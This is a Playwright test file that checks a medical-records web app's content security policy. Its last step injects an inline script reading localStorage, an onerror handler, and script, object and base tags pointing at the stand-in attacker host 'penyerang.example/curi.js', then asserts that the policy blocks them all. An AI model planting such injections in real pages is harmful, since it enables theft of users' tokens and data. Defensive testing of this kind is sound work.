import { makePdf } from '../../fixture-backend/support/pdf';
import { test, expect } from '../fixtures';

declare global {
  interface Window {
    __ran?: string[];
    __refused?: string[];
  }
}

test.describe('content security policy', () => {
  test.use({ policyRefusalsExpected: true });

  test('an injected inline script, handler or foreign script never runs; the app, its fonts and the PDF worker still load', async ({
    app,
    backend,
  }) => {
    await app.page.addInitScript(() => {
      window.__refused = [];
      document.addEventListener('securitypolicyviolation', (event) => window.__refused?.push(event.effectiveDirective));
    });
    const address = `${backend.url}files/kebijakan.pdf`;
    await app.page.route(address, (route) =>
      route.fulfill({ status: 200, contentType: 'application/pdf', body: makePdf([['Resume Medis', 'Kontrol kembali.']]) }),
    );

    await test.step('the app opens signed in with nothing refused', async () => {
      await app.openSignedIn();
      await app.page.evaluate(() => document.fonts.ready);
      const fonts = await app.page.evaluate(() => [...document.fonts].map((font) => `${font.family} ${font.status}`));
      expect(fonts.includes('Quicksand loaded') && fonts.includes('Righteous loaded'), `fonts: ${fonts.join()}`).toBeTruthy();
      expect(!fonts.some((font) => font.endsWith(' error')), `fonts: ${fonts.join()}`).toBeTruthy();
      expect(await app.page.evaluate(() => window.__refused)).toStrictEqual([]);
    });

    await test.step('a document opens: the worker and the file are allowed', async () => {
      await app.push('/detail_pdf', { jenis: 'Resume Medis', pdf: address }, 'DetailPdfArgument');
      await app.waitForTop('/detail_pdf');
      await app.page.waitForFunction(() => document.querySelector('[data-testid="pdf-viewer"]')?.getAttribute('data-phase') === 'shown');
      expect(await app.page.evaluate(() => window.__refused)).toStrictEqual([]);
    });

    await test.step('injected code is refused and reads no token', async () => {
      await app.page.evaluate(() => {
        window.__ran = [];
        const inline = document.createElement('script');
        inline.textContent = "window.__ran.push('inline', localStorage.length)";
        document.head.append(inline);
        document.body.insertAdjacentHTML('beforeend', `<img src="data:," onerror="window.__ran.push('handler')" alt="">`);
        const foreign = document.createElement('script');
        foreign.src = 'https://penyerang.example/curi.js';
        document.head.append(foreign);
        const object = document.createElement('object');
        object.data = 'https://penyerang.example/plugin.swf';
        document.body.append(object);
        const base = document.createElement('base');
        base.href = 'https://penyerang.example/';
        document.head.append(base);
      });
      await app.page.waitForFunction(() => (window.__refused?.length ?? 0) >= 4);
      expect(await app.page.evaluate(() => window.__ran)).toStrictEqual([]);
      const refused = await app.page.evaluate(() => window.__refused ?? []);
      for (const directive of ['script-src-elem', 'script-src-attr', 'object-src'])
        expect(refused.includes(directive), `refused: ${refused.join()}`).toBeTruthy();
      expect(await app.page.evaluate(() => document.baseURI.startsWith(location.origin))).toBe(true);
    });
  });
});
